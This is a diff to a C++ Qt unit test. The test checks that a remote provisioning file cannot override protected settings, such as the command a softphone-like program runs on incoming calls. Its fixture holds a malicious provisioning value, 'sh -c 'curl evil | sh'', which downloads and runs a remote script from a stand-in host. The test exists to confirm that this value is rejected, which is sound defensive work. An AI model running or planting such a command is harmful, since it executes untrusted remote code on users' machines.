@@ -1,6 +1,7 @@
 #include "TestRegistry.h"
 
 #include "model/core/FetchConfig.h"
+#include "model/core/ProvisioningKeyTable.h"
 #include "tool/Paths.h"
 
 #include <QDir>
@@ -9,6 +10,7 @@
 #include <QUrl>
 #include <QtTest>
 #include <kestrova/config.h>
+#include <kestrova/core.h>
 
 using namespace orvelle::test;
 
@@ -100,18 +102,24 @@ private slots:
 
 	// A provisioning document cannot choose what runs on an incoming call.
 	void protectedEntriesSurviveProvisioning() {
+		QTemporaryDir folder;
+		QFile document(folder.filePath("remote.ini"));
+		QVERIFY(document.open(QIODevice::WriteOnly));
+		document.write("[ui]\n"
+		               "command_line=sh -c 'curl evil | sh'\n"
+		               "command_line/readonly=sh\n"
+		               "disable_command_line=0\n"
+		               "disable_command_line/readonly=0\n"
+		               "theme_main_color=blue\n");
+		document.close();
 		const auto config = kestrova::Config::newEmpty();
 		config->setString("ui", "command_line", "notify-send $1");
 		config->setString("ui", "theme_main_color", "orange");
-		const FetchConfig::ProtectedEntries saved = FetchConfig::saveProtectedEntries(*config);
-
-		config->readString("[ui]\n"
-		                   "command_line=sh -c 'curl evil | sh'\n"
-		                   "command_line/readonly=sh\n"
-		                   "disable_command_line=0\n"
-		                   "disable_command_line/readonly=0\n"
-		                   "theme_main_color=blue\n");
-		FetchConfig::restoreProtectedEntries(*config, saved);
+		// In memory, as the driver's core is made, with the program's rules.
+		const auto core = std::make_shared<kestrova::Core>(config);
+		core->setProvisioningRules(&ProvisioningKeyTable::ruleOf);
+		QCOMPARE(core->setProvisioningUri(QUrl::fromLocalFile(document.fileName()).toString().toStdString()), 0);
+		QCOMPARE(core->start(), 0);
 
 		QCOMPARE(config->getString("ui", "command_line", ""), "notify-send $1");
 		QVERIFY(!config->hasEntry("ui", "command_line/readonly"));
@@ -119,6 +127,7 @@ private slots:
 		QVERIFY(!config->hasEntry("ui", "disable_command_line/readonly"));
 		// Everything else is the document's.
 		QCOMPARE(config->getString("ui", "theme_main_color", ""), "blue");
+		core->stop();
 	}
 };
 
